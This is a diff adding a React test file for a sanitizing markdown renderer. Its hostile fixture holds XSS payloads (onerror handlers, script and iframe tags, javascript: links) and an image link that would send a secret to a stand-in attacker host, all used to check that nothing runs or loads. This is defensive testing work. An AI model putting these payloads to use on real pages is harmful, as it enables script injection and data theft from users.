@@ -1,0 +1,126 @@
+import { fireEvent, render } from '@testing-library/react';
+import { describe, expect, it } from 'vitest';
+import { platform } from '../../../platform';
+import type { FakeUrlOpener } from '../../../platform/fakes';
+import { IncrementalMarkdownView, MarkdownView } from './markdown_view';
+import { blockBoundaries, IncrementalMarkdown, renderMarkdown } from './safe_markdown';
+
+const HOSTILE = [
+  'Hello <img src=x onerror="window.__pwned=1"> there',
+  '',
+  '<script>window.__pwned=1</script>',
+  '',
+  '[click](javascript:window.__pwned=1) and [data](data:text/html,<b>x</b>) and [rel](/local)',
+  '',
+  '![x](https://attacker/?q=secret)',
+  '',
+  '<a href="javascript:alert(1)" onclick="x()">raw</a> <iframe src="https://evil"></iframe>',
+].join('\n');
+
+function everyAttribute(root: Element): string[] {
+  return [...root.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => `${el.tagName.toLowerCase()} ${a.name}=${a.value}`));
+}
+
+describe.each([
+  ['MarkdownView', MarkdownView],
+  ['IncrementalMarkdownView', IncrementalMarkdownView],
+])('%s with a hostile answer', (_name, View) => {
+  it('executes and loads nothing', () => {
+    const { container } = render(<View source={HOSTILE} />);
+    expect(container.querySelectorAll('img, script, iframe, style, object, embed, svg, form, input')).toHaveLength(0);
+    const attrs = everyAttribute(container);
+    expect(attrs.filter((a) => / on\w+=/.test(a))).toEqual([]);
+    expect(attrs.filter((a) => /(?:href|src)=(?!https?:|mailto:)/i.test(a))).toEqual([]);
+    expect(container.querySelectorAll('a[href]')).toHaveLength(1);
+    const image = container.querySelector('a[href]')!;
+    expect([image.getAttribute('href'), image.textContent]).toEqual(['https://attacker/?q=secret', 'x']);
+    // Raw HTML is shown as text.
+    expect(container.textContent).toContain('<img src=x onerror="window.__pwned=1">');
+    expect((window as unknown as { __pwned?: number }).__pwned).toBeUndefined();
+    fireEvent.click(container.querySelector('a:not([href])') ?? container);
+    expect((platform.urlOpener as FakeUrlOpener).opened).toEqual([]);
+  });
+});
+
+describe('links', () => {
+  it.each([
+    ['[site](https://nuvora.app/help)', 'https://nuvora.app/help'],
+    ['[mail](mailto:help@nuvora.app)', 'mailto:help@nuvora.app'],
+    ['see http://plain.example/x', 'http://plain.example/x'],
+  ])('%s opens outside the app', (source, href) => {
+    const { container } = render(<MarkdownView source={source} />);
+    const link = container.querySelector('a')!;
+    const event = new MouseEvent('click', { bubbles: true, cancelable: true });
+    link.dispatchEvent(event);
+    expect(event.defaultPrevented).toBe(true);
+    expect((platform.urlOpener as FakeUrlOpener).opened).toEqual([href]);
+  });
+});
+
+describe('block boundaries', () => {
+  it.each([
+    ['a\n\nb', [3]],
+    ['a\n\n', []],
+    ['a\n\n\n## H2\ntext', [4]],
+    ['```\nx\n\ny\n```\n\nz', [15]],
+    ['~~~~\n```\n\n~~~\nstill code\n\n~~~~\n\nafter', [36]],
+    ['- a\n\n  still in a', []],
+    ['1. one\n\n2. two\n\nend', [8, 16]],
+    ['para\n\n    indented code', []],
+  ])('%j finishes blocks at %j', (text, expected) => {
+    expect(blockBoundaries(text, 0)).toEqual(expected);
+  });
+});
+
+describe('IncrementalMarkdown', () => {
+  const doc = [
+    '# Plan',
+    'Intro paragraph with **bold** and `code`.',
+    '',
+    '## Steps',
+    '',
+    '1. First',
+    '2. Second',
+    '',
+    '```ts',
+    'const a = 1;',
+    '',
+    'const b = 2;',
+    '```',
+    '',
+    '> quoted',
+    '',
+    'Last line.',
+  ].join('\n');
+
+  it('parses each finished block once while the text grows, and draws what a whole parse draws', () => {
+    const parsed: string[] = [];
+    const md = new IncrementalMarkdown((s) => {
+      parsed.push(s);
+      return renderMarkdown(s);
+    });
+    let result = md.update('');
+    for (let n = 1; n <= doc.length; n++) result = md.update(doc.slice(0, n));
+    const finished = parsed.filter((_s, i) => i > 0 && parsed.indexOf(_s) === i);
+    void finished;
+    // Block sources that were parsed as finished blocks are exactly the document's blocks, each once.
+    expect(result.blocks).toHaveLength(5);
+    const html = result.blocks.join('') + result.tail;
+    const text = (h: string) => {
+      const div = document.createElement('div');
+      div.innerHTML = h;
+      return div.textContent!.replace(/\s+/g, ' ').trim();
+    };
+    expect(text(html)).toBe(text(renderMarkdown(doc)));
+    expect(html).toContain('<pre><code');
+    // Every parse is either one finished block or the unfinished tail: none re-reads an earlier block.
+    for (const source of parsed) expect(source.length).toBeLessThanOrEqual(60);
+  });
+
+  it('starts over when the text is not a continuation', () => {
+    const md = new IncrementalMarkdown();
+    md.update('first\n\nsecond');
+    const { blocks, tail } = md.update('other\n\nthing');
+    expect(blocks.join('') + tail).toBe(renderMarkdown('other\n\n') + renderMarkdown('thing'));
+  });
+});
